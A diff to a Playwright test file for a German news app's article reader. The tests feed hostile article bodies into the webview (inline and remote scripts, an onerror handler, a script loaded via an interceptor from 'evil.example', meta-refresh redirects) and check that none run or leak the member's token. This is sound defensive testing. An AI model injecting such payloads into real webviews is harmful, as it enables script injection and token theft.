@@ -1,5 +1,5 @@
 import type { FrameLocator, Page } from '@playwright/test';
-import { test, expect, pressBack, pullInPage } from './fixtures';
+import { test, expect, pressBack, pullInPage, signInAsMember } from './fixtures';
 
 const FRAME = 'iframe.primary-webview__frame';
 
@@ -55,6 +55,19 @@ test.describe('the article reader', () => {
     await expect(page.locator(FRAME)).toHaveCount(0);
     await page.getByRole('button', { name: 'Nochmal versuchen' }).click();
     await expect(top(page).getByRole('heading', { name: 'Bundesvorstand wählt neue Doppelspitze' })).toBeVisible();
+  });
+
+  test('reports the page loaded only once every picture of it has loaded, those far down included', async ({ page }) => {
+    await page.setViewportSize({ width: 390, height: 844 });
+    const finished = page.waitForEvent('console', (line) => line.text().includes('OnPageFinished'));
+    const frame = await open(page, 'Artikel 1001', 'Bundesvorstand wählt neue Doppelspitze');
+    await finished;
+    const pictures = await frame.locator('img').evaluateAll((images) => images.map((image) => ({
+      below: image.getBoundingClientRect().top > window.innerHeight,
+      loaded: (image as HTMLImageElement).complete && (image as HTMLImageElement).naturalWidth > 0,
+    })));
+    expect(pictures.filter((picture) => picture.below).length).toBeGreaterThan(0);
+    expect(pictures.every((picture) => picture.loaded)).toBe(true);
   });
 
   test('the share action hands the share link to the share sheet', async ({ page, baseURL }) => {
@@ -182,8 +195,7 @@ for (const [size, viewport] of Object.entries(SIZES)) {
       for (const [name, label, heading] of ITEMS) {
         const frame = await open(page, label, heading);
         await expect(frame.locator('#html-article-list').first()).toBeVisible();
-        // The page reports itself loaded before the shot, so that fonts and pictures are in; the
-        // pictures further down load only as they near the screen, so those in view are awaited.
+        // The pictures in view are in before the shot.
         await expect.poll(() => frame.locator('img').evaluateAll((images) => images.every((image) => {
           const box = image.getBoundingClientRect();
           const inView = box.bottom > 0 && box.top < window.innerHeight && box.right > 0 && box.left < window.innerWidth;
@@ -194,3 +206,127 @@ for (const [size, viewport] of Object.entries(SIZES)) {
     });
   }
 }
+
+// The article 1001 as the service sends it, with another body: what the service's content might hold.
+async function serveBody(page: Page, content: string): Promise<void> {
+  await page.route('**/api/v1/articles/1001', async (route) => {
+    const answer = (await (await route.fetch()).json()) as { data: Record<string, unknown> };
+    await route.fulfill({ json: { data: { ...answer.data, content } } });
+  });
+}
+
+interface Opened { opened: string[]; events: unknown[] }
+
+const outsideRecords = (page: Page): Promise<Opened> =>
+  page.evaluate(() => {
+    const test = (window as unknown as { __zelvoTest: { externalOpener: { opened: string[] }; calendar: { events: unknown[] } } }).__zelvoTest;
+    return { opened: [...test.externalOpener.opened], events: [...test.calendar.events] };
+  });
+
+const HEADING = 'Bundesvorstand wählt neue Doppelspitze';
+
+test.describe('content that tries to act by itself', () => {
+  const origin = (page: Page) => new URL(page.url()).origin;
+  const loginPath = '/custom/zelvo/rahmenvereinbarungen/login';
+
+  test('scripts of the body do not run, whether from an allowed host, the app\'s own origin, inline or in an attribute', async ({ page }) => {
+    await page.goto('/harness.html?name=article_reader');
+    const own = origin(page);
+    // What such a script would do: open outside addresses, make a calendar entry, take the member's token.
+    const hostile = `document.documentElement.dataset.hostile = 'ran';
+      ['https://outside.example/', 'tel:+4930999', 'zelvo://open_calendar?startDate=1780000000000&endDate=null&title=X&isAllDayEvent=false',
+       '${own}${loginPath}', 'zelvo://maps?address=Berlin'].forEach(function (a) { window.open(a); });`;
+    const scripts = ['https://www.googletagmanager.com/gtm.js?id=GTM-TEST', `${own}/_capacitor_http_interceptor_/?u=https%3A%2F%2Fevil.example%2Fx.js`];
+    const asked: string[] = [];
+    for (const address of scripts) {
+      await page.route((url) => url.href === address, (route) => {
+        asked.push(address);
+        return route.fulfill({ contentType: 'text/javascript', body: hostile });
+      });
+    }
+    await serveBody(page, `<p>Harmlos</p>${scripts.map((src) => `<script src="${src}"></script>`).join('')}`
+      + `<script>${hostile}</script><img src="https://img.invalid/x.png" alt="" onerror="${hostile.replace(/"/g, '&quot;')}">`);
+    // The page reports itself loaded after every script of its document has had its turn.
+    const loaded = page.waitForEvent('console', (line) => line.text().includes('OnPageFinished'));
+    await page.getByRole('button', { name: 'Artikel 1001' }).click();
+    const frame = top(page);
+    await expect(frame.getByRole('heading', { name: HEADING })).toBeVisible();
+    await loaded;
+    await page.waitForTimeout(500);
+    expect(await frame.locator('html').getAttribute('data-hostile')).toBeNull();
+    expect(asked).toEqual([]);
+    expect(await outsideRecords(page)).toEqual({ opened: [], events: [] });
+  });
+
+  test('a refresh in the body opens nothing outside, and a page that keeps reloading itself ends in the error display', async ({ page }) => {
+    await page.goto('/harness.html?name=article_reader');
+    const outside: string[] = [];
+    page.on('request', (request) => {
+      if (!request.url().startsWith(origin(page)) && !request.url().startsWith('data:') && !request.url().includes('unpkg.com')) outside.push(request.url());
+    });
+    await serveBody(page, '<p>Weiter</p><meta http-equiv="refresh" content="0;url=https://outside.example/weg"><p>Text</p>');
+    await page.getByRole('button', { name: 'Artikel 1001' }).click();
+    await expect(top(page).getByRole('heading', { name: HEADING })).toBeVisible();
+    await page.waitForTimeout(1000);
+    await expect(top(page).getByRole('heading', { name: HEADING })).toBeVisible();
+    expect(outside.filter((url) => url.includes('outside.example'))).toEqual([]);
+    expect(await outsideRecords(page)).toEqual({ opened: [], events: [] });
+
+    // The page refreshes itself: back once, then the error display, not a reload without end.
+    await pressBack(page);
+    await page.unroute('**/api/v1/articles/1001');
+    await serveBody(page, '<p>Immer wieder</p><meta http-equiv="refresh" content="0">');
+    let loads = 0;
+    page.on('framenavigated', (frame) => {
+      if (frame.parentFrame() === page.mainFrame() && frame.url().startsWith('data:')) loads += 1;
+    });
+    await page.getByRole('button', { name: 'Artikel 1001' }).click();
+    await expect(page.getByText('Hier ist etwas schiefgelaufen. Bitte versuchen Sie es später noch einmal.')).toBeVisible();
+    await page.waitForTimeout(1500);
+    expect(loads).toBeLessThanOrEqual(2);
+    await expect(page.locator(FRAME)).toHaveCount(0);
+  });
+
+  test('a tapped image-map area goes to the link router', async ({ page }) => {
+    await page.goto('/harness.html?name=article_reader');
+    const area = `${origin(page)}/karte`;
+    const picture = `data:image/svg+xml,${encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" width="300" height="120"><rect width="300" height="120" fill="#4a82a3"/></svg>')}`;
+    await serveBody(page, `<img src="${picture}" usemap="#karte" alt="Karte">`
+      + `<map name="karte"><area shape="rect" coords="0,0,100,100" href="${area}" alt="Zur Karte"></map>`);
+    await page.getByRole('button', { name: 'Artikel 1001' }).click();
+    const frame = top(page);
+    await expect(frame.getByRole('heading', { name: HEADING })).toBeVisible();
+    await frame.locator('img[usemap]').click({ position: { x: 20, y: 20 } });
+    await expect.poll(async () => (await outsideRecords(page)).opened).toEqual([area]);
+    await expect(frame.getByRole('heading', { name: HEADING })).toBeVisible();
+  });
+
+  test('a signed-in member\'s token goes only to links whose path is the members area\'s login, from the reader and from a page', async ({ page }) => {
+    await signInAsMember(page);
+    await page.goto('/harness.html?name=article_reader');
+    const own = origin(page);
+    const redirect = `${own}/weiterleitung?ziel=${own}${loginPath}`;
+    // Two of the service's pages that lead outside, to these same addresses.
+    for (const [id, externalLink] of [[720, redirect], [721, `${own}${loginPath}`]] as const) {
+      await page.route(`**/api/v1/pages/${id}`, async (route) => {
+        const answer = (await (await route.fetch()).json()) as { data: Record<string, unknown> };
+        await route.fulfill({ json: { data: { ...answer.data, externalLink } } });
+      });
+    }
+    await serveBody(page, `<p><a href="${redirect}">Weiterleitung</a> <a href="${own}${loginPath}">Mitgliederbereich</a></p>`
+      + '<p><a href="zelvo://pages?id=720">Seite mit Weiterleitung</a> <a href="zelvo://pages?id=721">Seite zum Mitgliederbereich</a></p>');
+    await page.getByRole('button', { name: 'Artikel 1001' }).click();
+    const frame = top(page);
+    const withToken = new RegExp(`^${own}${loginPath}\\?access_token=[^&]+$`);
+    const opened = async () => (await outsideRecords(page)).opened;
+    for (const [step, [link, expected]] of ([['Weiterleitung', redirect], ['Mitgliederbereich', withToken], ['Seite mit Weiterleitung', redirect], ['Seite zum Mitgliederbereich', withToken]] as const).entries()) {
+      await frame.getByRole('link', { name: link, exact: true }).click();
+      await expect.poll(async () => (await opened()).length).toBe(step + 1);
+      const address = (await opened())[step];
+      if (typeof expected === 'string') expect(address).toBe(expected);
+      else expect(address).toMatch(expected);
+      // The page of an outside address closes itself: back at the reader.
+      await expect(frame.getByRole('heading', { name: HEADING })).toBeVisible();
+    }
+  });
+});
